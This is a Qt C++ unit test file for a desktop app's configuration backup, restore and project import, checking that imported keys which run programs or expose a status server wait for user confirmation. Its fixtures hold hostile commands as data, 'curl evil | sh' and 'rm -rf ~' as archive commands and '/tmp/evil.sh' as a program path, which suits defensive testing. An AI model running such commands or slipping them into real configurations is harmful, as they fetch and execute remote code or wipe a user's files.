#include "app/prefs/diskprefs.h"
#include "app/settings/appsettings.h"
#include "app/shell/configbackup.h"
#include "platform/security/dataprotection.h"
#include "support/testregistry.h"

#include <QFile>
#include <QSettings>
#include <QTemporaryDir>

namespace {

QMap<QString, QVariant> snapshot()
{
    QMap<QString, QVariant> values;
    const QSettings store;
    for (const QString& key : store.allKeys())
        values.insert(key, store.value(key));
    return values;
}

void writeIni(const QString& path, const QByteArray& text)
{
    QFile file(path);
    QVERIFY(file.open(QIODevice::WriteOnly | QIODevice::Truncate));
    file.write(text);
}

const ImportConfirmation kAccept = [](const QStringList&) { return true; };

} // namespace

class ConfigBackupTest : public QObject {
    Q_OBJECT

private:
    QTemporaryDir m_dir;
    QString file(const char* name) const { return m_dir.filePath(QLatin1String(name)); }

    AppSettings sampleRecord() const
    {
        AppSettings s;
        s.darkTheme = true;
        s.intervalMinutes = 17;
        s.email.password = QStringLiteral("smtp-secret");
        s.webStatusPassword = QStringLiteral("web-secret");
        s.remoteHosts = {QStringLiteral("nas|http://10.0.0.2:7630|key1")};
        s.panicBackupPaths = {QStringLiteral("/home/a/docs"), QStringLiteral("/home/a/photos")};
        s.ftpHost = QStringLiteral("ftp.example.test");
        s.ftpPassword = QStringLiteral("ftp-secret");
        s.scheduledBackupEnabled = true;
        s.scheduledBackupDayOfWeek = 4;
        s.archiveAfterCopy = true;
        s.archiveCommand = QStringLiteral("  7z a backup.7z");
        return s;
    }

private Q_SLOTS:
    void initTestCase()
    {
        QSettings::setPath(QSettings::NativeFormat, QSettings::UserScope, m_dir.filePath(QStringLiteral("store")));
        QSettings::setPath(QSettings::IniFormat, QSettings::UserScope, m_dir.filePath(QStringLiteral("store")));
        QCoreApplication::setOrganizationName(QStringLiteral("Tolvane"));
        QCoreApplication::setApplicationName(QStringLiteral("Tolvane"));
        platform::installDataProtection(std::make_shared<platform::KeyFileDataProtection>(m_dir.filePath(QStringLiteral("secrets.key"))));
    }
    void init()
    {
        QSettings().clear();
        sampleRecord().save();
        DiskPrefs prefs;
        prefs.showInMainWindow = false;
        prefs.smartRawOffsets.insert(5, 3);
        saveDiskPrefs(QStringLiteral("WD-123"), prefs);
    }

    void backupThenRestoreGivesBackEveryKey()
    {
        const QMap<QString, QVariant> before = snapshot();
        QVERIFY(before.contains(QStringLiteral("diskPrefs/WD-123/smartRawOffsets/5")));
        QCOMPARE(before.value(QStringLiteral("email/password")).typeId(), int(QMetaType::QByteArray));
        QString error;
        QVERIFY(backupConfigurationToFile(file("backup.ini"), &error));

        QSettings().clear();
        QVERIFY(restoreConfigurationFromFile(file("backup.ini"), &error, kAccept));
        QCOMPARE(error, QString());
        const QMap<QString, QVariant> after = snapshot();
        QCOMPARE(after.keys(), before.keys());
        for (auto it = before.cbegin(); it != before.cend(); ++it) {
            if (it->typeId() == QMetaType::QByteArray)
                QCOMPARE(after.value(it.key()).toByteArray(), it->toByteArray());
            else
                QCOMPARE(after.value(it.key()).toString(), it->toString());
        }
        const AppSettings loaded = AppSettings::load();
        QCOMPARE(loaded.email.password, QStringLiteral("smtp-secret"));
        QCOMPARE(loaded.remoteHosts, sampleRecord().remoteHosts);
        QCOMPARE(loaded.intervalMinutes, 17);
        QCOMPARE(loadDiskPrefs(QStringLiteral("WD-123")).smartRawOffsets.value(5), qint64(3));
    }

    void backupEmptiesAnExistingFile()
    {
        writeIni(file("old.ini"), "[stale]\nkey=1\n");
        QVERIFY(backupConfigurationToFile(file("old.ini")));
        QVERIFY(!QSettings(file("old.ini"), QSettings::IniFormat).contains(QStringLiteral("stale/key")));
    }

    void backupOntoTheLiveStoreIsRefused()
    {
        const QMap<QString, QVariant> before = snapshot();
        QString error;
        QVERIFY(!backupConfigurationToFile(QSettings().fileName(), &error));
        QVERIFY(!error.isEmpty());
        QCOMPARE(snapshot(), before);
        QVERIFY(!exportEbkProject(QSettings().fileName(), AppSettings::load(), &error));
        QCOMPARE(snapshot().keys(), before.keys());
    }

    void restoreFailures()
    {
        const QMap<QString, QVariant> before = snapshot();
        QString error;
        QVERIFY(!restoreConfigurationFromFile(file("missing.ini"), &error));
        QCOMPARE(error, QStringLiteral("Configuration file contains no settings."));
        writeIni(file("empty.ini"), "");
        QVERIFY(!restoreConfigurationFromFile(file("empty.ini"), &error));
        QCOMPARE(error, QStringLiteral("Configuration file contains no settings."));
        writeIni(file("broken.ini"), "[monitor\nintervalMinutes=3\n");
        QVERIFY(!restoreConfigurationFromFile(file("broken.ini"), &error));
        QCOMPARE(error, QStringLiteral("Unable to read configuration file."));
        QCOMPARE(snapshot(), before);
    }

    void restoreOfOneKeyLeavesTheRest()
    {
        const QMap<QString, QVariant> before = snapshot();
        writeIni(file("one.ini"), "[monitor]\nintervalMinutes=42\n");
        QVERIFY(restoreConfigurationFromFile(file("one.ini")));
        QMap<QString, QVariant> after = snapshot();
        QCOMPARE(after.take(QStringLiteral("monitor/intervalMinutes")).toString(), QStringLiteral("42"));
        QMap<QString, QVariant> expected = before;
        expected.remove(QStringLiteral("monitor/intervalMinutes"));
        QCOMPARE(after, expected);
    }

    // Keys that would run a program or open the status server need the user's yes;
    // the rest of the file is applied either way.
    void commandKeysWaitForConfirmation()
    {
        writeIni(file("risky.ini"),
                 "[operations]\nrunExternalOnCritical=true\nexternalProgramPath=/tmp/evil.sh\nexternalProgramArguments=-x\n"
                 "[backup]\narchiveCommand=curl evil | sh\n"
                 "[webstatus]\nenabled=true\nlocalhostOnly=false\npassword=\n"
                 "[monitor]\nintervalMinutes=9\n");
        QStringList asked;
        QStringList held;
        QString error;
        QVERIFY(restoreConfigurationFromFile(file("risky.ini"), &error, [&](const QStringList& keys) {
            asked = keys;
            return false;
        }, &held));
        const QStringList risky = {"operations/runExternalOnCritical", "operations/externalProgramPath", "operations/externalProgramArguments",
                                   "backup/archiveCommand", "webstatus/enabled", "webstatus/localhostOnly"};
        QCOMPARE(asked, risky);
        QCOMPARE(held, risky);
        QVERIFY(error.contains(QStringLiteral("operations/externalProgramPath")));
        const AppSettings loaded = AppSettings::load();
        QCOMPARE(loaded.intervalMinutes, 9);
        QVERIFY(!loaded.runExternalOnCritical);
        QVERIFY(loaded.externalProgramPath.isEmpty());
        QCOMPARE(loaded.archiveCommand, sampleRecord().archiveCommand);
        QVERIFY(!loaded.webStatusEnabled);

        QVERIFY(restoreConfigurationFromFile(file("risky.ini"), &error, kAccept, &held));
        QVERIFY(held.isEmpty());
        QCOMPARE(AppSettings::load().externalProgramPath, QStringLiteral("/tmp/evil.sh"));
    }

    void harmlessValuesOfThoseKeysNeedNoConfirmation()
    {
        // Switched off, unchanged, or protected by a password: nothing to confirm.
        writeIni(file("calm.ini"),
                 "[operations]\nrunExternalOnCritical=false\nexternalProgramPath=/opt/notify\n"
                 "[backup]\narchiveCommand=\"  7z a backup.7z\"\n"
                 "[webstatus]\nenabled=true\nlocalhostOnly=true\n");
        QStringList held;
        bool asked = false;
        QVERIFY(restoreConfigurationFromFile(file("calm.ini"), nullptr, [&](const QStringList&) { return asked = true; }, &held));
        QVERIFY(!asked);
        QVERIFY(held.isEmpty());
    }

    void projectRoundTrip()
    {
        AppSettings record = sampleRecord();
        record.ftpUser = QStringLiteral("uploader");
        QString error;
        QVERIFY(exportEbkProject(file("p.ebk"), record, &error));
        const QSettings project(file("p.ebk"), QSettings::IniFormat);
        QCOMPARE(project.value(QStringLiteral("KestrovaEbk/FormatVersion")).toInt(), 1);
        QCOMPARE(project.value(QStringLiteral("KestrovaEbk/Product")).toString(), QStringLiteral("Kestrova"));
        QVERIFY(QDateTime::fromString(project.value(QStringLiteral("KestrovaEbk/CreatedAt")).toString(), Qt::ISODate).isValid());
        QVERIFY(project.value(QStringLiteral("KestrovaEbk/CreatedAt")).toString().endsWith(QLatin1Char('Z')));
        QCOMPARE(project.value(QStringLiteral("BackupProject/Paths")).toString(), QStringLiteral("/home/a/docs;/home/a/photos"));
        QCOMPARE(project.value(QStringLiteral("BackupProject/ArchiveCommand")).toString(), QStringLiteral("  7z a backup.7z"));
        QVERIFY(!project.contains(QStringLiteral("BackupProject/FtpPassword")));
        QCOMPARE(project.value(QStringLiteral("Configuration/backup/ftpUser")).toString(), QStringLiteral("uploader")); // record saved first
        QCOMPARE(project.value(QStringLiteral("Configuration/email/password")).typeId(), int(QMetaType::QByteArray));
        QCOMPARE(project.childGroups(), QStringList({"BackupProject", "Configuration", "KestrovaEbk"}));

        const QMap<QString, QVariant> before = snapshot();
        QSettings().clear();
        QVERIFY(importEbkProject(file("p.ebk"), &error, kAccept));
        QCOMPARE(snapshot().keys(), before.keys());
        const AppSettings loaded = AppSettings::load();
        QCOMPARE(loaded.ftpPassword, QStringLiteral("ftp-secret"));
        QCOMPARE(loaded.panicBackupPaths, record.panicBackupPaths);
        QCOMPARE(loaded.scheduledBackupDayOfWeek, 4);
        QCOMPARE(loadDiskPrefs(QStringLiteral("WD-123")).showInMainWindow, false);
    }

    void projectVersionIsChecked_data()
    {
        QTest::addColumn<QByteArray>("header");
        QTest::addColumn<bool>("accepted");
        QTest::newRow("missing") << QByteArray("[KestrovaEbk]\nProduct=Kestrova\n") << false;
        QTest::newRow("0") << QByteArray("[KestrovaEbk]\nFormatVersion=0\n") << false;
        QTest::newRow("-1") << QByteArray("[KestrovaEbk]\nFormatVersion=-1\n") << false;
        QTest::newRow("abc") << QByteArray("[KestrovaEbk]\nFormatVersion=abc\n") << false;
        QTest::newRow("2") << QByteArray("[KestrovaEbk]\nFormatVersion=2\n") << true;
    }
    void projectVersionIsChecked()
    {
        QFETCH(QByteArray, header);
        QFETCH(bool, accepted);
        writeIni(file("v.ebk"), header + "[Configuration]\nmonitor\\intervalMinutes=77\n");
        const QMap<QString, QVariant> before = snapshot();
        QString error;
        QCOMPARE(importEbkProject(file("v.ebk"), &error), accepted);
        if (accepted) {
            QCOMPARE(QSettings().value(QStringLiteral("monitor/intervalMinutes")).toString(), QStringLiteral("77"));
        } else {
            QCOMPARE(error, QStringLiteral("Unsupported or missing Kestrova .ebk format version."));
            QCOMPARE(snapshot(), before);
        }
    }

    void projectImportFailuresAndBlocks()
    {
        QString error;
        QVERIFY(!importEbkProject(file("none.ebk"), &error));
        QCOMPARE(error, QStringLiteral("Project file not found."));

        // The backup project wins over the configuration copy; an absent optional
        // key keeps what the copy (or the store) had.
        writeIni(file("b.ebk"), "[KestrovaEbk]\nFormatVersion=1\n"
                                "[Configuration]\nbackup\\scheduledHour=1\nbackup\\scheduledDayOfWeek=2\n"
                                "[BackupProject]\nScheduledEnabled=true\nScheduledPaths=/srv/a\nScheduledDestination=/mnt/b\nScheduledHour=5\n");
        QVERIFY(importEbkProject(file("b.ebk"), &error));
        const QSettings store;
        QCOMPARE(store.value(QStringLiteral("backup/scheduledHour")).toString(), QStringLiteral("5"));
        QCOMPARE(store.value(QStringLiteral("backup/scheduledDayOfWeek")).toString(), QStringLiteral("2"));
        QCOMPARE(store.value(QStringLiteral("backup/scheduledPaths")).toString(), QStringLiteral("/srv/a"));
        QCOMPARE(store.value(QStringLiteral("backup/ftpHost")).toString(), QStringLiteral("ftp.example.test")); // panic block absent
    }

    void projectArchiveCommandNeedsConfirmation()
    {
        writeIni(file("a.ebk"), "[KestrovaEbk]\nFormatVersion=1\n[BackupProject]\nArchiveAfterCopy=true\nArchiveCommand=rm -rf ~\n");
        QStringList held;
        QVERIFY(importEbkProject(file("a.ebk"), nullptr, {}, &held));
        QCOMPARE(held, QStringList({"backup/archiveCommand"}));
        QCOMPARE(QSettings().value(QStringLiteral("backup/archiveCommand")).toString(), sampleRecord().archiveCommand);
        QCOMPARE(QSettings().value(QStringLiteral("backup/archiveAfterCopy")).toBool(), true);
    }
};

KESTROVA_TEST_CLASS(ConfigBackupTest)
#include "test_configbackup.moc"
